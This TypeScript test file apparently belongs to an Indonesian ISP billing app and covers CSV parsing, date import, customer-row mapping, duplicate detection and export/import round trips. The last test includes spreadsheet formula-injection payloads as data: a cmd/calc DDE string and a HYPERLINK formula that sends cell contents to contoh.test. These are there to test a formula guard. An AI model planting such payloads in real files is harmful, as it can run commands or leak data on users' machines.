import { test } from 'node:test';
import assert from 'node:assert/strict';
import { csv } from '../alat/csv.ts';
import { bacaCsv, bacaImporTeks, barisKePelanggan, Kenal, rencanaImpor, tanggalImpor, teksBerkas, teksRencana } from './baca.ts';
import { barisPelanggan } from './ekspor.ts';
import type { Paket, Pelanggan } from '../inti/rekam.ts';

test('bacaCsv: separators, quotes, byte-order mark, line ends and empty rows', () => {
  const kasus: [string, string, string[][]][] = [
    ['semicolon', 'a;b;c\n1;2;3', [['a', 'b', 'c'], ['1', '2', '3']]],
    ['comma', 'a,b\n1,2\n', [['a', 'b'], ['1', '2']]],
    ['byte-order mark and CRLF', '\uFEFFNama;PPPOE\r\nBudi;budi1\r\n', [['Nama', 'PPPOE'], ['Budi', 'budi1']]],
    ['doubled quotes and a line break inside quotes', '"Jl. ""Mawar""";"baris 1\nbaris 2";x', [['Jl. "Mawar"', 'baris 1\nbaris 2', 'x']]],
    ['separator inside quotes', '"a;b";c', [['a;b', 'c']]],
    ['a quote in the middle of a cell switches quoting on', 'ab"c;d"e;f', [['abc;de', 'f']]],
    ['blanks trimmed, also inside quotes', '  a ;" b  "; \t', [['a', 'b', '']]],
    ['empty lines and rows of empty cells dropped', 'a;b\n\n;;\n \n1;2\n\n', [['a', 'b'], ['1', '2']]],
    ['an unclosed quote runs to the end', 'a;"b\nc', [['a', 'b\nc']]],
    ['nothing', '', []],
    ['only a mark', '\uFEFF', []],
  ];
  for (const [nama, masuk, harap] of kasus) {
    assert.deepEqual(bacaCsv(masuk), harap, nama);
  }
  // the first line holds a semicolon inside quotes: the whole file is read with ";"
  assert.deepEqual(bacaCsv('"Nama;x",b\n1,2;3'), [['Nama;x,b'], ['1,2', '3']]);
});

test('a file is read as UTF-8, or as the Windows code page a spreadsheet saves in', () => {
  const utf8 = new TextEncoder().encode('\uFEFFNama;Alamat\nJosé;Jl. Café\n');
  assert.deepEqual(bacaCsv(teksBerkas(utf8)), [['Nama', 'Alamat'], ['José', 'Jl. Café']]);
  // the same text saved as "CSV" by a spreadsheet on Windows: é is the single byte 0xE9
  const ansi = Uint8Array.from([...'Nama;Alamat\nJos\u00e9;Jl. Caf\u00e9\n'].map((c) => c.charCodeAt(0)));
  assert.deepEqual(bacaCsv(teksBerkas(ansi)), [['Nama', 'Alamat'], ['José', 'Jl. Café']]);
});

test('the CSV writer and the reader agree, formula guard included', () => {
  const baris = [['Nama', 'Catatan'], ['=SUM(A1)', 'baris 1\nbaris "2"'], ['-Budi', '-5'], ['+62812', '@x']];
  assert.deepEqual(bacaCsv(csv(baris)), [['Nama', 'Catatan'], ["'=SUM(A1)", 'baris 1\nbaris "2"'], ["'-Budi", '-5'], ["'+62812", "'@x"]]);
});

test('tanggalImpor: both forms a spreadsheet saves, ranges left to the service', () => {
  const kasus: [string, string][] = [
    ['2026-12-31', '2026-12-31'],
    ['2026-1-5', '2026-01-05'],
    ['31/12/2026', '2026-12-31'],
    ['5/1/2026', '2026-01-05'],
    ['05-01-2026', '2026-01-05'],
    [' 2026-12-31 ', '2026-12-31'],
    ['2026-13-05', '2026-13-05'],
    ['45/02/2026', '2026-02-45'],
    ['', ''],
    ['kemarin', ''],
    ['2026/12/31', ''],
    ['31/12/26', ''],
    ['2026-12-31 10:00', ''],
    ['20261231', ''],
  ];
  for (const [masuk, harap] of kasus) assert.equal(tanggalImpor(masuk), harap, masuk);
});

const PAKET: Paket[] = [
  { id: 1, nama: 'Rumahan 10M', harga: 150000 },
  { id: 2, nama: 'Hemat 5M', harga: '100000' },
];
const HARI = '2026-12-20';

test('a row becomes a new customer: defaults for missing cells, billing day limited, package by name', () => {
  const kasus: [string, string[], Partial<ReturnType<typeof barisKePelanggan>['isian']>, boolean][] = [
    [
      'full row',
      ['Budi', 'budi1', '10.0.0.2', '0812-3456-7890', 'Jl. Mawar', '31/12/2026', '15', 'rumahan 10m', 'Blok A', 'catat', 'lebih'],
      { nama: 'Budi', pppoe: 'budi1', ipAddress: '10.0.0.2', telepon: '6281234567890', alamat: 'Jl. Mawar', tglDaftar: '2026-12-31', tglTagihan: 15, hargaPaket: 150000, lokasi: 'Blok A', catatan: 'catat' },
      false,
    ],
    ['only a name', ['Ani'], { pppoe: '', telepon: '', tglDaftar: HARI, tglTagihan: 1, hargaPaket: 0, lokasi: 'Umum', catatan: '' }, true],
    ['billing day 0', ['A', '', '', '', '', '', '0', 'Hemat 5M'], { tglTagihan: 1, hargaPaket: 100000 }, false],
    ['billing day 45', ['A', '', '', '', '', '', '45'], { tglTagihan: 31 }, true],
    ['billing day not a number', ['A', '', '', '', '', '', 'tgl'], { tglTagihan: 1 }, true],
    ['unknown package', ['A', '', '', '', '', '', '', 'Gold 50M'], { hargaPaket: 0 }, true],
    // the customer export writes the price itself when no package has it
    ['a plain price', ['A', '', '', '', '', '', '', '175000'], { hargaPaket: 175000 }, false],
    ['phone too short stays as typed', ['A', '', '', '0812'], { telepon: '0812' }, true],
    ['unreadable date is today', ['A', '', '', '', '', '2026/12/31'], { tglDaftar: HARI }, true],
    ['calendar-invalid date goes to the service as read', ['A', '', '', '', '', '2026-13-05'], { tglDaftar: '2026-13-05' }, true],
    ['guarded cells lose the apostrophe', ["'-Budi", '', '', "'+62 812 3456 789", '', '', '', '', '', "'=x"], { nama: '-Budi', telepon: '628123456789', catatan: '=x' }, true],
  ];
  for (const [nama, sel, harap, asing] of kasus) {
    const b = barisKePelanggan(sel, PAKET, HARI);
    assert.deepEqual(Object.fromEntries(Object.keys(harap).map((k) => [k, b.isian[k as keyof typeof b.isian]])), harap, nama);
    assert.equal(b.paketAsing, asing, nama + ' (paket)');
    assert.deepEqual([b.isian.isProrata, b.isian.nominalProrata, b.isian.foto, b.isian.router_id, b.isian.odcOdpId, b.isian.maps], [0, 0, '', '', '', ''], nama);
  }
});

test('the file: header and nameless rows dropped; duplicates by PPPoE, or by name where one side has no PPPoE', () => {
  const teks = 'Nama;PPPOE\nBudi;budi1\n;tanpa-nama\nbudi;lain\nCici;cici\nDodi;cici\nEka;eka;;;;;;Gold\neka;';
  const baris = bacaImporTeks(teks, PAKET, HARI);
  assert.deepEqual(baris.map((b) => b.isian.nama), ['Budi', 'budi', 'Cici', 'Dodi', 'Eka', 'eka']);
  const lama = [
    { nama: 'BUDI ', pppoe: '' },
    { nama: 'Zaki', pppoe: 'cici' },
    { nama: 'Eka', pppoe: 'eka9' },
  ];
  const kenal = new Kenal(lama);
  // Eka with PPPoE "eka" is another subscriber than Eka with "eka9"; "eka" without one cannot be told apart
  assert.deepEqual(baris.map((b) => kenal.ada(b.isian)), [true, true, true, true, false, true]);
  const r = rencanaImpor(baris, lama);
  assert.deepEqual(r, { n: 6, ada: 5, asing: 6 });
  assert.equal(teksRencana(r), '5 di antaranya sudah ada (nama/PPPoE sama) dan akan DILEWATI. 6 paketnya tidak dikenal (harga 0).');
  assert.equal(teksRencana({ n: 1, ada: 0, asing: 0 }), '');
  assert.deepEqual(bacaImporTeks('Nama;PPPOE\n', PAKET, HARI), []);
});

test('a customer export reads back as the same customers', () => {
  const p = (v: Partial<Pelanggan>): Pelanggan =>
    ({ id: 1, nama: '', telepon: '', hargaPaket: 0, lokasi: '', alamat: '', tglDaftar: '', tglTagihan: 1, pppoe: '', ipAddress: '', catatan: '', ...v }) as Pelanggan;
  const pelanggan = [
    p({ nama: 'Budi "Bud" Santoso', pppoe: 'budi1', telepon: '6281234567890', hargaPaket: 150000, lokasi: 'Blok A', alamat: 'Jl. Mawar; No 1\nRT 2', tglDaftar: '2025-03-09', tglTagihan: 9, catatan: '- pasang ulang' }),
    p({ nama: '=Cici', pppoe: 'cici', hargaPaket: 175000, lokasi: 'Blok B', tglDaftar: '2024-12-31', tglTagihan: 31 }),
    // formulas that start like a negative number, and texts that look guarded already
    p({ nama: "-2+3+cmd|' /C calc'!A0", pppoe: '-', alamat: '-1+HYPERLINK("https://contoh.test/?"&B2,"Klik")', catatan: "'=sudah dijaga", lokasi: "'-5", tglDaftar: '2025-01-01' }),
    p({ nama: '-5', pppoe: '+62', alamat: '@x', catatan: '\rcmd', lokasi: 'Umum', telepon: '12,5', tglDaftar: '2025-01-02' }),
  ];
  const kembali = bacaImporTeks(csv(barisPelanggan({ pelanggan, paket: PAKET })), PAKET, HARI).map((b) => b.isian);
  assert.deepEqual(
    kembali.map((x) => [x.nama, x.pppoe, x.telepon, x.hargaPaket, x.lokasi, x.alamat, x.tglDaftar, x.tglTagihan, x.catatan]),
    pelanggan.map((x) => [x.nama, x.pppoe, x.telepon, x.hargaPaket, x.lokasi, x.alamat, x.tglDaftar, x.tglTagihan, x.catatan]),
  );
});
